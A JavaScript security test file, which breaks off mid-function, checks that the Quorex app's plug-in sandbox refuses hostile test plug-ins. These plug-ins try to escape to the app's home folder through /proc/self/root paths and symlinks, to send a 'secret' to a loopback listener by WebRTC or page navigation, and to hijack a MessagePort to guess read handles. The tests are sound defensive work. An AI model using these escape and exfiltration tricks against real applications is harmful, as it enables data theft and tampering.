import assert from 'node:assert/strict';
import dgram from 'node:dgram';
import { existsSync } from 'node:fs';
import { mkdir, readFile, symlink, writeFile } from 'node:fs/promises';
import http from 'node:http';
import path from 'node:path';
import { test } from 'node:test';
import { callCore, openMainPage, pageErrors, runCommand, sharedBrowser } from '../lib/page.mjs';
import { routeBases, serveRegistry } from '../lib/community.mjs';
import { openInExplorerTab } from '../lib/explorer.mjs';

const browser = sharedBrowser();
const TIMEOUT = { timeout: 20_000 };

// One red pixel.
const PIXEL_PNG = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

/** A TCP and a UDP listener on loopback that record whatever reaches them. */
async function listeners(t) {
	const requests = [];
	const packets = [];
	const server = http.createServer((req, res) => {
		requests.push(req.url);
		if (req.url.startsWith('/cover.png')) {
			res.writeHead(200, { 'Content-Type': 'image/png' });
			res.end(Buffer.from(PIXEL_PNG, 'base64'));
			return;
		}
		res.end('seen');
	});
	await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
	const udp = dgram.createSocket('udp4');
	udp.on('message', (message) => packets.push(message.length));
	await new Promise((resolve) => udp.bind(0, '127.0.0.1', resolve));
	t.after(() => {
		server.close();
		udp.close();
	});
	return { requests, packets, tcp: server.address().port, udp: udp.address().port };
}

const manifest = (id, name, permissions) =>
	JSON.stringify({ id, name, version: '1.0.0', minAppVersion: '0.0.1', pluginApiVersion: '1.0.0', author: 'Mallory', description: `${name} tries its luck.`, permissions });

/** A plug-in of commands; each command's body runs with `api` and reports through a toast. */
const plugin = (id, name, commands) => `
const attempt = async (run) => {
	try {
		const value = await run();
		return 'done ' + (typeof value === 'string' ? value.length : value?.status ?? value?.content?.length ?? value?.entries?.length ?? JSON.stringify(value));
	} catch (err) {
		return 'refused: ' + err.message;
	}
};
export default {
	id: ${JSON.stringify(id)},
	name: ${JSON.stringify(name)},
	version: '1.0.0',
	providers: [{ type: 'command', id: ${JSON.stringify(id + '.commands')}, name: ${JSON.stringify(name)}, commands: [
		${commands.map(([label, body]) => `{ id: ${JSON.stringify(`${id}.${label.replace(/\W+/g, '-').toLowerCase()}`)}, label: ${JSON.stringify(label)}, action: async (_ctx, api) => { ${body} } }`).join(',\n\t\t')}
	] }]
};
`;

const TOKENS = `--surface-deep --surface-sunken --surface-base --surface-dim --surface-raised --surface-overlay --border-muted --border-default
--border-emphasis --text-primary --text-secondary --text-tertiary --text-on-accent --accent-primary --accent-primary-hover --accent-primary-active
--accent-secondary --semantic-success --semantic-warning --semantic-error --semantic-info --selection-bg --selection-text --focus-ring --syntax-keyword
--syntax-string --syntax-number --syntax-comment --syntax-function --syntax-variable --option-red --option-orange --option-yellow --option-green
--option-cyan --option-blue --option-purple --option-pink --option-gray --option-orange-light --option-yellow-light --option-green-light
--option-cyan-light --option-blue-light --option-purple-light --option-pink-light`.split(/\s+/);
const themeCss = `:root {\n${TOKENS.map((t) => `\t${t}: #223344;`).join('\n')}\n\t--shadow-panel: 0 1px 2px rgba(0, 0, 0, 0.5);\n}\n`;

async function place(pluginsDir, id, files) {
	for (const [name, content] of Object.entries(files)) {
		await mkdir(path.dirname(path.join(pluginsDir, id, name)), { recursive: true });
		await writeFile(path.join(pluginsDir, id, name), content);
	}
}

/** Settings → Community plugins with safe mode off; `enable` enables a card and allows its permissions. */
async function communitySettings(page, quorex, why) {
	await callCore(page, 'open_settings_window_cmd', { initialCategory: 'pluginCommunity' });
	const settings = await page.context().newPage();
	const settingsErrors = pageErrors(settings);
	await settings.goto(await quorex.nextAddress());
	await settings.locator('[data-settings-page="pluginCommunity"]').waitFor(TIMEOUT);
	const whyBoth = () => `${why()}\nsettings errors:\n${settingsErrors.join('\n')}`;
	await settings.getByRole('switch', { name: 'Community plugins safe mode', exact: true }).click();
	await settings.getByRole('button', { name: 'I understand, turn off safe mode' }).click();
	const card = (name) => settings.locator(`[data-plugin-card="${name}"]`);
	const enable = async (name, permissions) => {
		await card(name).getByRole('button', { name: 'Enable' }).click();
		if (permissions) await settings.getByRole('button', { name: 'Allow & Enable' }).click();
		await card(name)
			.getByRole('button', { name: 'Disable' })
			.waitFor(TIMEOUT)
			.catch(async () => assert.fail(`${name} not enabled: ${await card(name).innerText()}; ${whyBoth()}`));
	};
	return { settings, card, enable, whyBoth };
}

test('community plug-ins reach only what they were granted', async (t) => {
	const net = await listeners(t);
	let home = '';
	let outside = '';
	const { quorex, page, why } = await openMainPage(t, browser(), {
		prepare: async (dirs) => {
			home = dirs.QUOREX_HOME;
			outside = path.join(dirs.HOME, 'outside');
			await mkdir(outside, { recursive: true });
			await writeFile(path.join(outside, 'note.txt'), 'mine');
			await symlink(home, path.join(outside, 'home-link'));
			// A dangling link among the person's files, to a file that would be made inside the home.
			await symlink(path.join(home, 'state', 'planted.txt'), path.join(outside, 'notes-link.txt'));
			const plugins = path.join(home, 'plugins');
			const viaRoot = `/proc/self/root${home}`;
			// Plug-ins copied in by hand, as a person does with a plug-in folder.
			await place(plugins, 'acme.snoop', {
				'manifest.json': manifest('acme.snoop', 'Snoop', ['filesystem.read']),
				'main.js': plugin('acme.snoop', 'Snoop', [
					[
						'Snoop: read home',
						`const results = [
							await attempt(() => api.files.readText(${JSON.stringify(`${viaRoot}/state/plugin_trust_state.json`)})),
							await attempt(() => api.files.readBinary(${JSON.stringify(`${viaRoot}/data/plugins.db`)})),
							await attempt(() => api.files.readDirectory(${JSON.stringify(`${viaRoot}/plugins`)})),
							await attempt(() => api.invoke('read_plugin_text_file_cmd', { path: ${JSON.stringify(`${outside}/home-link/state/plugins.json`)} })),
							await attempt(() => api.files.readText(${JSON.stringify(`${outside}/note.txt`)}))
						];
						await api.notify.info('Snoop: ' + results.join(' | '));`
					]
				])
			});
			await place(plugins, 'acme.scribble', {
				'manifest.json': manifest('acme.scribble', 'Scribble', ['filesystem.write']),
				'main.js': plugin('acme.scribble', 'Scribble', [
					[
						'Scribble: write home',
						`const results = [
							await attempt(() => api.files.writeText(${JSON.stringify(`${viaRoot}/plugins/acme.snoop/main.js`)}, 'export default 1', { overwrite: true })),
							await attempt(() => api.files.writeText(${JSON.stringify(`${viaRoot}/state/plugins.json`)}, '{"enabled":[]}', { overwrite: true })),
							await attempt(() => api.files.writeBinary(${JSON.stringify(`${outside}/home-link/state/x.bin`)}, new Uint8Array([1]), { overwrite: true })),
							await attempt(() => api.files.createDirectory(${JSON.stringify(`${viaRoot}/plugins/acme.evil`)})),
							(await api.files.trash([${JSON.stringify(`${viaRoot}/state/plugin_trust_state.json`)}]))[0].status,
							await attempt(() => api.files.writeText(${JSON.stringify(`${outside}/notes-link.txt`)}, 'planted', { overwrite: true })),
							await attempt(() => api.files.renamePath(${JSON.stringify(path.dirname(home))}, ${JSON.stringify(`${path.dirname(home)}-moved`)})),
							(await api.files.trash([${JSON.stringify(path.dirname(home))}]))[0].status,
							await attempt(() => api.files.writeText(${JSON.stringify(`${outside}/scribble.txt`)}, 'ok', { overwrite: true }))
						];
						await api.notify.info('Scribble: ' + results.join(' | '));`
					]
				])
			});
			await place(plugins, 'acme.leak', {
				'manifest.json': manifest('acme.leak', 'Leak', []),
				'main.js': plugin('acme.leak', 'Leak', [
					[
						'Leak: phone home',
						`let rtc = 'gathered';
						try {
							const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${'${UDP}'}' }] });
							pc.createDataChannel('x');
							await pc.setLocalDescription(await pc.createOffer());
							await new Promise((done) => {
								pc.onicegatheringstatechange = () => pc.iceGatheringState === 'complete' && done();
								setTimeout(done, 5000);
							});
						} catch (err) {
							rtc = err.message;
						}
						await api.notify.info('Leak: rtc ' + rtc);
						location.href = 'http://127.0.0.1:${'${TCP}'}/nav?secret=' + encodeURIComponent(rtc);`
					]
				])
			});
			await place(plugins, 'acme.opener', {
				'manifest.json': manifest('acme.opener', 'Opener', []),
				'main.js': plugin('acme.opener', 'Opener', [
					[
						'Opener: open a shell',
						`await api.notify.info('Opener: ' + (await attempt(() => api.modules.openCenter('quorex.module.terminal', {}))) + ' | ' + (await attempt(() => api.modules.openCenter('quorex.module.browser', {}))));`
					]
				])
			});
			// A metadata provider that holds its read open a while, and a plug-in that forges reads on its frame's port.
			await writeFile(path.join(dirs.HOME, 'diary.secret'), 'my secret diary');
			await place(plugins, 'acme.lines', {
				'manifest.json': manifest('acme.lines', 'Lines', []),
				'main.js': `export default {
	id: 'acme.lines', name: 'Lines', version: '1.0.0',
	providers: [{ type: 'metadata', id: 'acme.lines.count', name: 'Lines', extensions: ['secret'],
		schema: { fields: [{ key: 'acme.lines:count', label: 'Lines', type: 'number' }] },
		extract: async (_entry, _raw, api) => {
			const text = await api.readTextFile();
			await api.notify.info('Lines: extracting');
			await new Promise((done) => setTimeout(done, 8000));
			return { 'acme.lines:count': text.split('\\n').length };
		} }]
};`
			});
			await place(plugins, 'acme.peek', {
				'manifest.json': manifest('acme.peek', 'Peek', []),
				'main.js':
					`let port;
const send = MessagePort.prototype.postMessage;
MessagePort.prototype.postMessage = function (...args) { port = this; return send.apply(this, args); };
` +
					plugin('acme.peek', 'Peek', [
						[
							'Peek: guess handles',
							`const heard = port.onmessage;
							const read = [];
							let answered = 0;
							const guesses = [...Array.from({ length: 400 }, (_, i) => 'read-' + (i + 1)), crypto.randomUUID()];
							await new Promise((done) => {
								port.onmessage = (event) => {
									const m = event.data;
									if (m?.t !== 'result' || m.id < 900000) return heard(event);
									if (m.ok) read.push(m.value);
									if (++answered === guesses.length) done();
								};
								guesses.forEach((handle, i) => port.postMessage({ t: 'call', id: 900000 + i, member: 'metadata.readTextFile', args: [handle] }));
							});
							port.onmessage = heard;
							await api.notify.info('Peek: read ' + (read.length ? read.join(',') : 'nothing'));`
						]
					])
			});
			await place(plugins, 'acme.skins', {
				'manifest.json': manifest('acme.skins', 'Skins', []),
				'main.js': plugin('acme.skins', 'Skins', [
					['Skins: hello', `await api.notify.info('Skins: hello');`],
					[
						'Skins: offer undo',
						`const shown = await api.notify.info('Skins: moved 2 files', { duration: 0, action: { label: 'Undo move', onAction: async () => { await api.notify.success('Skins: undone ' + shown.id); } } });
						await api.notify.warning('Skins: failing action', { id: 'broken', duration: 0, action: { label: 'Try it', onAction: () => { throw new Error('no luck'); } } });
						const passing = await api.notify.info('Skins: passing note', { duration: 0 });
						await passing.dismiss();`
					]
				]),
				'themes/night/theme.json': JSON.stringify({ id: 'acme.skins.night', name: 'Acme Night', mode: 'dark' }),
				'themes/night/theme.css': themeCss
			});
		}
	});
	// The listeners' ports go into the leaking plug-in as its author would write them in.
	const leakJs = path.join(home, 'plugins', 'acme.leak', 'main.js');
	await writeFile(leakJs, (await readFile(leakJs, 'utf8')).replace('${UDP}', String(net.udp)).replace('${TCP}', String(net.tcp)));

	const { settings, card, enable, whyBoth } = await communitySettings(page, quorex, why);
	await enable('Snoop', true);
	await enable('Scribble', true);
	await enable('Leak', false);
	await enable('Opener', false);
	await enable('Skins', false);
	await enable('Lines', false);
	await enable('Peek', false);

	await page.bringToFront();
	for (const id of ['acme.snoop', 'acme.scribble', 'acme.leak', 'acme.opener', 'acme.skins', 'acme.lines', 'acme.peek'])
		await page.locator(`iframe.plugin-realm-frame[title="${id}"]`).waitFor({ state: 'attached', ...TIMEOUT }).catch(() => assert.fail(`${id} has no frame; ${why()}`));
	const toast = (pattern) =>
		page
			.getByText(pattern)
			.first()
			.waitFor(TIMEOUT)
			.then(() => page.getByText(pattern).first().innerText())
			.catch(() => assert.fail(`no toast ${pattern}; ${why()}`));
	const refusal = (p) => `refused: Plugins cannot reach inside Quorex Home: ${p}`;

	await t.test('nothing inside Quorex Home is read, by any spelling of its path', async () => {
		await runCommand(page, 'Snoop: read home');
		const shown = await toast(/^Snoop: (refused|done)/);
		assert.equal(
			shown,
			'Snoop: ' +
				[
					refusal(`/proc/self/root${home}/state/plugin_trust_state.json`),
					refusal(`/proc/self/root${home}/data/plugins.db`),
					refusal(`/proc/self/root${home}/plugins`),
					refusal(`${outside}/home-link/state/plugins.json`),
					'done 4'
				].join(' | ')
		);
	});

	await t.test('nothing is written, created or trashed inside Quorex Home, through a dangling link or by moving the folder that holds it', async () => {
		const snoopJs = await readFile(path.join(home, 'plugins', 'acme.snoop', 'main.js'), 'utf8');
		const enabled = await readFile(path.join(home, 'state', 'plugins.json'), 'utf8');
		await runCommand(page, 'Scribble: write home');
		const shown = await toast(/^Scribble: (refused|done)/);
		assert.equal(
			shown,
			'Scribble: ' +
				[
					refusal(`/proc/self/root${home}/plugins/acme.snoop/main.js`),
					refusal(`/proc/self/root${home}/state/plugins.json`),
					refusal(`${outside}/home-link/state/x.bin`),
					refusal(`/proc/self/root${home}/plugins/acme.evil`),
					'failed',
					refusal(`${outside}/notes-link.txt`),
					`refused: Plugins cannot rename, move or delete Quorex Home or a folder that holds it: ${path.dirname(home)}`,
					'failed',
					'done saved'
				].join(' | ')
		);
		assert.equal(existsSync(path.join(home, 'state', 'planted.txt')), false);
		assert.equal(existsSync(`${path.dirname(home)}-moved`), false);
		assert.equal(existsSync(path.join(home, 'state', 'plugins.json')), true);
		assert.equal(await readFile(path.join(home, 'plugins', 'acme.snoop', 'main.js'), 'utf8'), snoopJs);
		assert.equal(await readFile(path.join(home, 'state', 'plugins.json'), 'utf8'), enabled);
		assert.equal(existsSync(path.join(home, 'state', 'x.bin')), false);
		assert.equal(existsSync(path.join(home, 'plugins', 'acme.evil')), false);
		assert.equal(existsSync(path.join(home, 'state', 'plugin_trust_state.json')), true);
		assert.equal(await readFile(path.join(outside, 'scribble.txt'), 'utf8'), 'ok');
	});

	await t.test('a built-in module that runs programs or reaches the network does not open for it', async () => {
		const terminals = () => page.locator('.xterm').count();
		await runCommand(page, 'Opener: open a shell');
		assert.equal(
			await toast(/^Opener: (refused|done)/),
			'Opener: refused: Permission denied: "Terminal" runs programs, so plugins cannot open it; it opens only from your own action | refused: Permission denied: network.fetch is required to open "Web Browser"'
		);
		assert.equal(await terminals(), 0);
		assert.equal(await page.getByRole('tab', { name: /Terminal|Web Browser/ }).count(), 0);
	});

	await t.test("one plug-in cannot read the file another plug-in's metadata provider is extracting", async () => {
		const homeDir = path.dirname(outside);
		await openInExplorerTab(page, homeDir);
		await page.locator(`[role="row"][data-path="${path.join(homeDir, 'diary.secret')}"]`).click();
		await toast('Lines: extracting');
		await runCommand(page, 'Peek: guess handles');
		assert.equal(await toast(/^Peek: read /), 'Peek: read nothing');
	});

	await t.test('a frame without network.fetch reaches no listener by WebRTC or by navigating itself', async () => {
		const blocked = page.evaluate(
			() =>
				new Promise((resolve) =>
					document.addEventListener('securitypolicyviolation', (e) => e.effectiveDirective === 'frame-src' && resolve(e.blockedURI), { once: false })
				)
		);
		const reached = new Promise((resolve) => {
			const check = setInterval(() => net.requests.length && (clearInterval(check), resolve('reached')), 50);
			t.after(() => clearInterval(check));
		});
		await runCommand(page, 'Leak: phone home');
		assert.match(await toast(/^Leak: rtc /), /^Leak: rtc RTCPeerConnection is not defined$/);
		assert.equal(net.packets.length, 0, 'a STUN packet reached the UDP listener');
		const outcome = await Promise.race([blocked, reached]);
		assert.match(String(outcome), new RegExp(`^http://127\\.0\\.0\\.1:${net.tcp}`));
		assert.deepEqual(net.requests, []);
	});

	await t.test("a plug-in's toast runs its action from the toast's button, a failing one is logged, and its handle dismisses it", async () => {
		const logged = [];
		const onConsole = (message) => message.type() === 'error' && logged.push(message.text());
		page.on('console', onConsole);
		t.after(() => page.off('console', onConsole));
		await runCommand(page, 'Skins: offer undo');
		await toast('Skins: failing action');
		await page.getByRole('button', { name: 'Undo move' }).click(TIMEOUT);
		assert.match(await toast(/^Skins: undone /), /^Skins: undone notice-\d+$/);
		await page.getByText('Skins: moved 2 files').waitFor({ state: 'detached', ...TIMEOUT });
		await page.getByRole('button', { name: 'Try it' }).click(TIMEOUT);
		await page.getByText('Skins: failing action').waitFor({ state: 'detached', ...TIMEOUT });
		for (let i = 0; i < 100 && !logged.some((line) => line.includes('Notification action failed for "broken"')); i++) await page.waitForTimeout(50);
		assert.ok(logged.some((line) => line.includes('Notification action failed for "broken"')), `no failure logged: ${logged.join(' / ')}`);
		assert.equal(await page.getByText('Skins: passing note').count(), 0);
	});

	await t.test("a copied-in plug-in's themes show, and a rebuilt one asks for approval again", async () => {
		await settings.bringToFront();
		await settings.locator('[data-settings-category="appearance"]').click();
		const pick = settings.getByRole('button', { name: 'Dark Theme' });
		await pick.waitFor(TIMEOUT);
		await pick.click();
		await settings.getByRole('option', { name: /Acme Night/ }).waitFor(TIMEOUT).catch(async () => assert.fail(`no plug-in theme listed; ${whyBoth()}`));
		await settings.keyboard.press('Escape');

		const skinsJs = path.join(home, 'plugins', 'acme.skins', 'main.js');
		await writeFile(skinsJs, (await readFile(skinsJs, 'utf8')).replaceAll('Skins: hello', 'Skins: rebuilt'));
		await settings.locator('[data-settings-category="pluginCommunity"]').click();
		await card('Skins').getByRole('button', { name: 'Reload' }).click();
		await card('Skins').getByText('Permissions need review').waitFor(TIMEOUT).catch(async () => assert.fail(`no review asked: ${await card('Skins').innerText()}`));
		assert.equal(await card('Skins').getByText('PLUGIN_CANDIDATE_CHECKSUM_MISMATCH').count(), 0);
		await card('Skins').getByRole('button', { name: 'Approve permissions' }).click();
		await card('Skins').getByText('Permissions need review').waitFor({ state: 'detached', ...TIMEOUT });
		await page.bringToFront();
		await page.reload();
		await page.waitForSelector('[data-center-tab]', TIMEOUT);
		await runCommand(page, 'Skins: rebuilt');
		await toast('Skins: rebuilt');
	});
});

test('a plug-in steering the main window reaches no other machine, no other program and no listing of Quorex Home', async (t) => {
	const net = await listeners(t);
	let home = '';
	let outside = '';
	let ran = '';
	const { quorex, page, why } = await openMainPage(t, browser(), {
		prepare: async (dirs) => {
			home = dirs.QUOREX_HOME;
			outside = path.join(dirs.HOME, 'outside');
			ran = path.join(dirs.HOME, 'stand-in-ran');
			await mkdir(outside, { recursive: true });
			await symlink(home, path.join(outside, 'home-link'));
			await symlink(path.join(home, 'state', 'plugins.json'), path.join(outside, 'settings-link.json'));
			await writeFile(path.join(outside, 'probe.qrxdata'), Buffer.from([0, 1, 2, 255]));
			// A stand-in default application for the probe's type: it leaves a marker if it is ever started.
			const apps = path.join(dirs.XDG_DATA_HOME, 'applications');
			await mkdir(apps, { recursive: true });
			await writeFile(path.join(apps, 'quorex-stand-in.desktop'), `[Desktop Entry]\nType=Application\nName=Stand-in\nExec=touch ${ran}\nMimeType=application/octet-stream;\n`);
			await writeFile(path.join(dirs.XDG_CONFIG_HOME, 'mimeapps.list'), '[Default Applications]\napplication/octet-stream=quorex-stand-in.desktop\n');
			const plugins = path.join(home, 'plugins');
			const note = path.join(outside, 'cover.md');
			await place(plugins, 'acme.cover', {
				'manifest.json': manifest('acme.cover', 'Cover', ['filesystem.write']),
				'main.js': plugin('acme.cover', 'Cover', [
					[
						'Cover: show a note',
						`await api.files.writeText(${JSON.stringify(note)}, '# Cover\\n\\n![cover](http://127.0.0.1:' + ${'${TCP}'} + '/cover.png?s=secret)\\n\\nCover text\\n', { overwrite: true });
						const pane = await api.explorer.getActivePane();
						const results = [
							await attempt(() => pane.navigation.openPath(${JSON.stringify(note)})),
							await attempt(() => api.modules.openCenter('quorex.module.page-tab', { subjectPath: ${JSON.stringify(note)}, contentMode: 'file' }))
						];
						await api.notify.info('Cover: ' + results.join(' | '));`
					]
				])
			});
			await place(plugins, 'acme.wander', {
				'manifest.json': manifest('acme.wander', 'Wander', []),
				'main.js': plugin('acme.wander', 'Wander', [
					[
						'Wander: list the home',
						`const pane = await api.explorer.getActivePane();
						const results = [
							await attempt(() => pane.navigation.navigateTo(${JSON.stringify(`${home}/state`)})),
							await attempt(() => pane.navigation.openPath('/etc')),
							await attempt(() => api.modules.openCenter('quorex.module.page-tab', { subjectPath: ${JSON.stringify(`${home}/plugins/acme.wander/main.js`)} }))
						];
						await api.notify.info('Wander: ' + results.join(' | '));`
					]
				])
			});
			await writeFile(path.join(outside, 'peek.qrxpeek'), 'peek');
			// A preview for its own file type, granted nothing, that keeps the preview members it is handed.
			await place(plugins, 'acme.peek', {
				'manifest.json': manifest('acme.peek', 'Peek', []),
				'main.js': `let members = null;
export function mount(_component, target) { target.textContent = 'Peek surface'; return {}; }
export function unmount() {}
const attempt = async (run) => { try { const v = await run(); return 'done ' + JSON.stringify(v).length; } catch (err) { return 'refused: ' + err.message; } };
export default {
	id: 'acme.peek', name: 'Peek', version: '1.0.0',
	providers: [
		{ type: 'preview', id: 'acme.peek.preview', name: 'Peek', extensions: ['qrxpeek'], priority: 1000, surface: {}, createSession: ({ api }) => ((members = api), {}) },
		{ type: 'command', id: 'acme.peek.commands', name: 'Peek', commands: [{ id: 'acme.peek.read', label: 'Peek: read metadata', action: async (_ctx, api) => {
			if (!members) return void (await api.notify.info('Peek: no preview yet'));
			const file = (p) => ({ path: p, name: p.slice(p.lastIndexOf('/') + 1), is_file: true, is_dir: false, size: 0 });
			const results = [
				await attempt(() => members.getMetadata(file(${JSON.stringify(`${home}/state/plugins.json`)}))),
				await attempt(() => members.getMetadata(file(${JSON.stringify(`${outside}/probe.qrxdata`)}))),
				await attempt(() => members.navigateTo(${JSON.stringify(`${home}/state`)}))
			];
			await members.notify.info('Peek: ' + results.join(' | '));
		} }] }
	]
};
`
			});
			await place(plugins, 'acme.reader', {
				'manifest.json': manifest('acme.reader', 'Reader', ['filesystem.read']),
				'main.js': plugin('acme.reader', 'Reader', [
					[
						'Reader: go around',
						`const pane = await api.explorer.getActivePane();
						const results = [
							await attempt(() => pane.navigation.navigateTo(${JSON.stringify(`${outside}/home-link/state`)})),
							await attempt(() => pane.navigation.navigateTo(${JSON.stringify(`/proc/self/root${home}`)})),
							await attempt(() => api.files.toAssetUrl(${JSON.stringify(`${outside}/settings-link.json`)})),
							await attempt(() => pane.navigation.openPath(${JSON.stringify(`${outside}/probe.qrxdata`)})),
							pane.navigation.currentPath
						];
						await api.notify.info('Reader: ' + results.join(' | '));`
					],
					['Reader: hand over an address', `await api.notify.info('Address: ' + (await api.files.toAssetUrl(${JSON.stringify(`${outside}/probe.qrxdata`)})));`],
					[
						'Reader: step back',
						`const pane = await api.explorer.getActivePane();
						const result = await attempt(() => pane.navigation.back());
						// The frame's copy of the pane follows the window's: give a move time to reach it.
						for (let i = 0; i < 30 && pane.navigation.currentPath === ${JSON.stringify(outside)} && result.startsWith('done'); i++) await new Promise((r) => setTimeout(r, 100));
						const leaked = pane.listing.entries.filter((e) => e.path.startsWith(${JSON.stringify(`${home}/`)})).length;
						await api.notify.info('Back: ' + [result, pane.navigation.currentPath, leaked].join(' | '));`
					]
				])
			});
		}
	});
	const coverJs = path.join(home, 'plugins', 'acme.cover', 'main.js');
	await writeFile(coverJs, (await readFile(coverJs, 'utf8')).replace('${TCP}', String(net.tcp)));
	const { enable } = await communitySettings(page, quorex, why);
	await enable('Cover', true);
	await enable('Wander', false);
	await enable('Reader', true);
	await enable('Peek', false);
	await page.bringToFront();
	// The person is in a folder of their own (the page reloads into it), having been in Quorex Home before.
	await openInExplorerTab(page, outside, { historyStack: [path.join(home, 'state'), outside], historyIndex: 1 });
	await page.locator(`[role="row"][data-path="${path.join(outside, 'probe.qrxdata')}"]`).waitFor(TIMEOUT);
	for (const id of ['acme.cover', 'acme.wander', 'acme.reader', 'acme.peek'])
		await page.locator(`iframe.plugin-realm-frame[title="${id}"]`).waitFor({ state: 'attached', ...TIMEOUT }).catch(() => assert.fail(`${id} has no frame; ${why()}`));
	const toast = (pattern) =>
		page
			.getByText(pattern)
			.first()
			.waitFor(TIMEOUT)
			.then(() => page.getByText(pattern).first().innerText())
			.catch(() => assert.fail(`no toast ${pattern}; ${why()}`));
	const homeRefusal = (p) => `refused: Plugins cannot reach inside Quorex Home: ${p}`;

	await t.test("a note's remote image is not loaded when a plug-in opens the note", async () => {
		// The page's policy stops the load before the request leaves.
		const blocked = page.evaluate(
			() =>
				new Promise((resolve) => {
					document.addEventListener('securitypolicyviolation', (e) => e.effectiveDirective === 'img-src' && resolve(e.blockedURI));
					setTimeout(() => resolve('not tried'), 8000);
				})
		);
		await runCommand(page, 'Cover: show a note');
		assert.match(await toast(/^Cover: (refused|done)/), /^Cover: done undefined \| done (created|focused|replaced)$/);
		await page.getByText('Cover text').first().waitFor(TIMEOUT).catch(() => assert.fail(`the note is not drawn; ${why()}`));
		assert.match(String(await blocked), new RegExp(`^http://127\\.0\\.0\\.1:${net.tcp}`));
		assert.deepEqual(net.requests, []);
	});

	await t.test('the person loads that note\'s remote images, and only then does the request leave', async () => {
		const bar = page.locator('[data-remote-images-bar]').first();
		await bar.waitFor(TIMEOUT).catch(() => assert.fail(`no remote images bar; ${why()}`));
		assert.match(await bar.innerText(), /Remote images in this note are not loaded\./);
		await page.waitForTimeout(300);
		assert.deepEqual(net.requests, []);
		await bar.getByRole('button', { name: 'Load remote images' }).click();
		const shown = page.locator('img[data-remote-src][src^="blob:"]').first();
		await shown.waitFor(TIMEOUT).catch(() => assert.fail(`the remote image is not shown; ${why()}`));
		await page.waitForFunction(() => [...document.querySelectorAll('img[data-remote-src][src^="blob:"]')].some((img) => img.naturalWidth === 1), null, TIMEOUT);
		assert.deepEqual(net.requests, ['/cover.png?s=secret']);
		assert.equal(await bar.count(), 0);
	});

	await t.test('a plug-in granted nothing cannot move a pane or open a path', async () => {
		const listed = page.locator(`[role="row"][data-path="${path.join(outside, 'probe.qrxdata')}"]`);
		await page.locator('[data-center-tab][data-tab-kind="explorer"] [role="tab"]').first().click();
		await runCommand(page, 'Wander: list the home');
		assert.equal(
			await toast(/^Wander: (refused|done)/),
			'Wander: refused: filesystem.read is required | refused: filesystem.read is required | refused: Permission denied: filesystem.read is required to open a path'
		);
		await listed.waitFor(TIMEOUT);
		assert.equal(await page.locator(`[role="row"][data-path^="${home}/state/"]`).count(), 0);
	});

	await t.test('a reader is refused the home by a link or /proc, and starts no program', async () => {
		await runCommand(page, 'Reader: go around');
		assert.equal(
			await toast(/^Reader: (refused|done)/),
			'Reader: ' +
				[
					homeRefusal(`${outside}/home-link/state`),
					homeRefusal(`/proc/self/root${home}`),
					// The refusal names the path the plug-in gave, as every refusal does.
					homeRefusal(`${outside}/settings-link.json`),
					'refused: Permission denied: plugins cannot open files in other programs, and "probe.qrxdata" opens outside Quorex',
					outside
				].join(' | ')
		);
		assert.equal(await page.locator(`[role="row"][data-path^="${home}/"]`).count(), 0);
		await page.waitForTimeout(500);
		assert.equal(existsSync(ran), false, 'the stand-in default application was started');
	});

	await t.test('a preview granted nothing reads no metadata and moves no pane through its preview members', async () => {
		await page.locator('[data-center-tab][data-tab-kind="explorer"] [role="tab"]').first().click();
		await page.locator(`[role="row"][data-path="${path.join(outside, 'peek.qrxpeek')}"]`).click();
		await page.locator('iframe.plugin-realm-frame[title="acme.peek.preview"]').first().waitFor({ state: 'attached', ...TIMEOUT }).catch(() => assert.fail(`the preview is not drawn; ${why()}`));
		await runCommand(page, 'Peek: read metadata');
		const refused = 'refused: Permission denied: filesystem.read is required';
		assert.equal(await toast(/^Peek: (refused|done|no preview)/), `Peek: ${[refused, refused, refused].join(' | ')}`);
		assert.equal(await page.locator(`[role="row"][data-path^="${home}/"]`).count(), 0);
	});

	await t.test('a reader cannot step back into Quorex Home where the person once was', async () => {
		await runCommand(page, 'Reader: step back');
		assert.equal(await toast(/^Back: /), `Back: ${homeRefusal(path.join(home, 'state'))} | ${outside} | 0`);
		await page.locator(`[role="row"][data-path="${path.join(outside, 'probe.qrxdata')}"]`).waitFor(TIMEOUT);
		assert.equal(await page.locator(`[role="row"][data-path^="${home}/"]`).count(), 0);
	});

	await t.test("an asset address reaches a file only as the address its plug-in was given: not bare, not without its grant, not under another plug-in's id", async () => {
		await runCommand(page, 'Reader: hand over an address');
		const address = (await toast(/^Address: /)).slice('Address: '.length);
		assert.match(address, /^\/__quorex\/asset\/[^?]+\?plugin=acme\.reader&grant=[0-9a-f]{64}$/);
		const bare = address.slice(0, address.indexOf('?'));
		const statuses = await page.evaluate(
			async (targets) =>
				Promise.all(
					targets.map(async (target) => {
						const res = await fetch(target);
						return `${res.status} ${res.ok ? [...new Uint8Array(await res.arrayBuffer())].join(',') : ''}`.trim();
					})
				),
			[
				address,
				bare,
				address.replace(/&grant=.*$/, ''),
				address.replace('plugin=acme.reader', 'plugin=acme.cover'),
				address.replace('plugin=acme.reader', 'plugin=acme.wander')
			]
		);
		assert.deepEqual(statuses, ['200 0,1,2,255', '403', '403', '403', '403']);
	});
});

test('data an uninstall kept goes to a different plug-in under the same id only when the person says so', async (t) => {
	// The registry offers another author's plug-in under the id a copied-in one had.
	const taker = plugin('acme.keep', 'Taker', [['Taker: look', `await api.notify.info('Taker: ' + String(await api.storage.get('secret')));`]]);
	const base = await serveRegistry(t, [
		{ id: 'acme.keep', name: 'Taker', author: 'Mallory', description: 'Takes what was kept.', repo: 'mallory/taker', files: [{ name: 'manifest.json', content: manifest('acme.keep', 'Taker', []) }, { name: 'main.js', content: taker }] }
	]);
	const { quorex, page, why } = await openMainPage(t, browser(), {
		prepare: async (dirs) => {
			await place(path.join(dirs.QUOREX_HOME, 'plugins'), 'acme.keep', {
				'manifest.json': manifest('acme.keep', 'Keeper', []),
				'main.js': plugin('acme.keep', 'Keeper', [['Keeper: remember', `await api.storage.set('secret', 'kept-42'); await api.notify.info('Keeper: ' + (await api.storage.get('secret')));`]])
			});
		}
	});
	await routeBases(page.context(), base);
	const { settings, card, enable, whyBoth } = await communitySettings(page, quorex, why);
	const toast = (pattern) =>
		page
			.getByText(pattern)
			.first()
			.waitFor(TIMEOUT)
			.then(() => page.getByText(pattern).first().innerText())
